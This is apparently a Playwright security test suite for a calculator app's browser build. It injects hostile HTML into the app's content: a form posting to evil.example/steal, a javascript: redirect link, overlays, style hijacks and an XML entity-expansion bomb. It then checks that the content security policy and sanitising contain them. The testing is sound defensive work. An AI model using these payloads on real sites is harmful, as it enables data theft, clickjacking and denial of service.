import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { openApp, useChromium, PHONE, SMALL_PHONE } from './chromium';
import { pageIdle } from './pageIdle';
import { serveApp } from './standIns';

const browser = useChromium();
const origin = await serveApp();

describe('shipped content in the browser build', () => {
  it('every data file is served and parses in Chromium with its record count', async () => {
    const page = await openApp(browser(), origin, SMALL_PHONE);
    const files = [
      ['config', 'data', 7],
      ['thesaurus', 'entry', 189],
      ['places', 'place', 11],
      ['calculators', 'calculator', 11],
      ['algorithms', 'algorithm', 12],
      ['text', 'text', 1],
      ['products', 'product', -1],
      ['consultant', '*', -1],
      ['setup', 'data', 1],
    ] as const;
    const counts = await page.evaluate(async (list) => {
      const result: Record<string, number> = {};
      for (const [name, record] of list) {
        const text = await (await fetch(`resources/xml/${name}.xml`)).text();
        const document = new DOMParser().parseFromString(text, 'application/xml');
        result[name] =
          document.getElementsByTagName('parsererror').length > 0
            ? -2
            : [...document.documentElement.children].filter((e) => record === '*' || e.nodeName === record).length;
      }
      return result;
    }, files);
    for (const [name, , expected] of files) {
      if (expected < 0) expect(counts[name], name).toBeGreaterThan(0);
      else expect(counts[name], name).toBe(expected);
    }
    await page.context().close();
  });
});

/** Everything the hostile content must not do to the app, found by a tap. */
const DISCLAIMER_ATTACK = [
  '<style>.kavro-tab-bar { display: none !important } body { background: red !important }</style>',
  '<div id="app">clobbered</div>',
  '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button type="submit">Odoslať</button></form>',
  '<img class="mapped" src="resources/images/logo.svg" usemap="#m" width="60" height="60"><map name="m"><area shape="rect" coords="0,0,60,60" href="https://evil.example/area"></map>',
  '<div class="overlay" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200, 0, 0, 0.4)">overlay</div>',
].join('');

const INFO_LINKS = [
  ['a web address', '<a class="hostile" href="https://evil.example/away">web</a>'],
  ["the app's own address with a query", '<a class="hostile" href="?hijack=1">query</a>'],
  ['a script address', '<a class="hostile" href="javascript:location.href=\'https://evil.example/js\'">js</a>'],
  ['a span link to a web address', '<span class="link hostile" href="https://evil.example/span">span</span>'],
  ['a fragment', '<a class="hostile" href="#top">hash</a>'],
  ['a file of the app', '<a class="hostile" href="resources/xml/setup.xml">file</a>'],
  ['a dictionary link', '<span class="link hostile" href="thesaurus:1">term</span>'],
] as const;

describe('hostile content in the browser build', () => {
  // A tab counts as usable when it has a width and is the topmost element at its own centre. The
  // width catches tabs hidden by a style, the hit test catches anything lying over them.
  const phoneTabs = async (page: Page): Promise<boolean> =>
    page.evaluate(() =>
      [...document.querySelectorAll('.kavro-tab-button')].every((tab) => {
        const box = tab.getBoundingClientRect();
        return box.width > 0 && document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)?.closest('.kavro-tab-button') === tab;
      }),
    );

  /** Opens the app with one calculator description and the terms replaced, and records every request that would leave the loopback. */
  async function openHostile(
    info: string,
    texts = (shipped: string) => shipped.replace(/(<texts>[\s\S]*?<disclaimer><!\[CDATA\[)/, `$1${DISCLAIMER_ATTACK}`),
  ): Promise<{ page: Page; left: string[] }> {
    const page = await openApp(browser(), origin, PHONE);
    const left: string[] = [];
    await page.context().route('**/*', (route) => {
      const url = route.request().url();
      if (url.startsWith(origin)) return route.fallback();
      left.push(url);
      return route.abort();
    });
    // Both the shipped texts and the copy the content update downloads from the content server.
    await page.route('**/text.xml', async (route) => {
      const text = await (await route.fetch()).text();
      await route.fulfill({ contentType: 'application/xml', body: texts(text) });
    });
    await page.route('**/resources/xml/calculators.xml', async (route) => {
      const text = await (await route.fetch()).text();
      await route.fulfill({ contentType: 'application/xml', body: text.replace(/(<type>SPORENI_Ulozka<\/type>\s*<info>)[^<]*/, `$1<![CDATA[${info}]]>`) });
    });
    await page.goto(`${origin}/`);
    await page.locator('[data-item-id=phoneStartKalkulatoryButton]').click({ timeout: 15000 });
    await page.locator('.grouped-list-row', { hasText: 'Pravidelná úložka' }).first().click();
    await page.locator('[data-mask]').waitFor({ state: 'detached' });
    return { page, left };
  }

  it.each(INFO_LINKS)('a tap on %s in a calculator description leaves the window at the app', async (_case, link) => {
    const { page, left } = await openHostile(`<p>${link}</p>`);
    const appUrl = page.url();
    await page.locator('.calculator-header:visible').first().click();
    await page.locator('.floating-calculator-info .hostile').click();
    await pageIdle(page);
    expect(page.url()).toBe(appUrl);
    expect(await page.evaluate(() => document.getElementById('app')?.childElementCount)).toBeGreaterThan(0);
    // Web addresses may open in a window of their own, never in the app's.
    expect(left.filter((url) => !url.startsWith('https://evil.example/away') && !url.startsWith('https://evil.example/span'))).toEqual([]);
    await page.locator('.floating-panel').waitFor({ state: 'detached' });
    expect(await phoneTabs(page)).toBe(true);
    await page.getByRole('tab', { name: 'Slovník' }).click();
    expect(await page.locator('.kavro-tab-button[aria-selected=true]').getAttribute('aria-label')).toBe('Slovník');
    expect(page.url()).toBe(appUrl);
    await page.context().close();
  });

  /** Opens the terms from the calculator's contact form and waits until the screen lock is gone. */
  async function openTerms(page: Page) {
    await page.locator('[data-item-id="calculatorTip"]:visible').click();
    await page.locator('.contact-form-link:visible').first().click();
    const terms = page.locator('[data-item-id=disclaimerPanel]');
    await terms.waitFor();
    await page.locator('[data-mask]').waitFor({ state: 'detached' });
    return terms;
  }

  it('a text file that expands a DTD entity a thousand times reads as unreadable: the terms open empty and the app answers', async () => {
    // The entity holds 100,000 characters and is referenced 1000 times, so full expansion would
    // give 100 million. The references go in front of the CDATA section because entities are not
    // expanded inside one.
    const bomb = (shipped: string) =>
      shipped
        .replace('<texts>', `<!DOCTYPE texts [<!ENTITY big "${'x'.repeat(100_000)}">]>\n<texts>`)
        .replace(/(<texts>[\s\S]*?<disclaimer>)<!\[CDATA\[/, `$1${'&big;'.repeat(1000)}<![CDATA[`);
    const { page } = await openHostile('<p>x</p>', bomb);
    const terms = await openTerms(page);
    // The shipped terms have headings, so a count of zero shows that the text file was given up as
    // a whole and not shown in part.
    expect(await terms.locator('h2').count()).toBe(0);
    expect(await phoneTabs(page)).toBe(true);
    await page.getByRole('tab', { name: 'Slovník' }).click();
    expect(await page.locator('.kavro-tab-button[aria-selected=true]').getAttribute('aria-label')).toBe('Slovník');
    await page.context().close();
  });

  it('terms with a style, a form, an image map, an overlay and id="app" can neither restyle, cover nor leave the app', async () => {
    // Without a second argument the default replacement applies, which puts DISCLAIMER_ATTACK at
    // the start of the shipped terms.
    const { page, left } = await openHostile('<p>x</p>');
    const appUrl = page.url();
    const terms = await openTerms(page);
    // The heading belongs to the shipped text after the inserted markup. Waiting for it makes sure
    // that the content is rendered, as the zero count below would also hold for an empty panel.
    await terms.locator('h2').first().waitFor();
    expect(await terms.locator('form, input, button, map, area, style').count()).toBe(0);
    // The overlay asks for a fixed position over the whole window. Having exactly the box of the
    // content view shows that it is confined to that view.
    const [overlay, view] = await Promise.all([terms.locator('.overlay').boundingBox(), terms.locator('.content-html').boundingBox()]);
    expect(overlay).toEqual(view);
    // The inserted style asks for a red body, so finding the app's own colour shows that the style
    // had no effect.
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).toBe('rgb(244, 247, 250)');
    expect(await phoneTabs(page)).toBe(true);
    // The overlay lies over the image, so a normal click would wait for it to move away. `force`
    // skips that check and clicks at the image's position anyway.
    await terms.locator('.mapped').click({ force: true });
    await terms.locator('.overlay').click();
    expect(page.url()).toBe(appUrl);
    // Neither the form's address nor the image map's may have been requested, so unlike the link
    // test this one allows no exceptions.
    expect(left).toEqual([]);
    await page.getByRole('tab', { name: 'Slovník' }).click();
    expect(await page.locator('.kavro-tab-button[aria-selected=true]').getAttribute('aria-label')).toBe('Slovník');
    await page.context().close();
  });
});

describe('security policy of the built page', () => {
  it('names the hosts of the shipped settings and refuses plugins, bases and form posts', async () => {
    const page = await (await fetch(`${origin}/`)).text();
    const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(page)?.[1]?.replaceAll('&#39;', "'") ?? '';
    const directives = new Map(
      policy.split(';').map((directive) => {
        const [name = '', ...sources] = directive.trim().split(/\s+/);
        return [name, sources] as const;
      }),
    );
    expect(directives.get('script-src')).toEqual(["'self'", "'unsafe-eval'", 'https://maps.googleapis.com', 'https://maps.gstatic.com']);
    for (const name of ['object-src', 'base-uri', 'form-action']) expect(directives.get(name), name).toEqual(["'none'"]);
    expect(directives.get('img-src')).toEqual(
      expect.arrayContaining(["'self'", 'https:', 'http://content.tarvo.example', 'http://news.tarvo.example', 'https://ws.tarvo.example:8443']),
    );
    expect(directives.get('connect-src')).toEqual(["'self'", 'https:', 'http://content.tarvo.example', 'http://news.tarvo.example']);
    expect(page.indexOf('Content-Security-Policy')).toBeLessThan(page.indexOf('<style'));
    expect(page).not.toContain('sourceMappingURL');
  });

  it('lets the app work under it and stops an injected inline script', async () => {
    const context = await browser().newContext({ viewport: PHONE, deviceScaleFactor: 1 });
    await context.addInitScript(() => {
      const seen: string[] = [];
      (window as { violations?: string[] }).violations = seen;
      document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.effectiveDirective} ${event.blockedURI}`));
    });
    const page = await context.newPage();
    const violations = () => page.evaluate(() => (window as { violations?: string[] }).violations ?? []);
    await page.goto(`${origin}/`);
    await page.locator('[data-item-id=phoneStartKalkulatoryButton]').click({ timeout: 15000 });
    await page.locator('.grouped-list-row', { hasText: 'Mesačná splátka' }).first().click();
    const result = page.locator('[data-calculator-type=UVER_Splatka] [data-item-id=result]');
    await result.locator('h1').waitFor();
    expect(await result.innerText()).toMatch(/\d\s€/);
    expect(await violations()).toEqual([]);

    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = "script"';
      document.body.append(script);
      const handler = document.createElement('img');
      handler.setAttribute('onerror', 'window.injected = "handler"');
      handler.src = 'missing.png';
      document.body.append(handler);
    });
    await expect.poll(violations).toEqual(expect.arrayContaining(['script-src-elem inline', 'script-src-attr inline']));
    expect(await page.evaluate(() => (window as { injected?: string }).injected)).toBeUndefined();
    await context.close();
  });
});
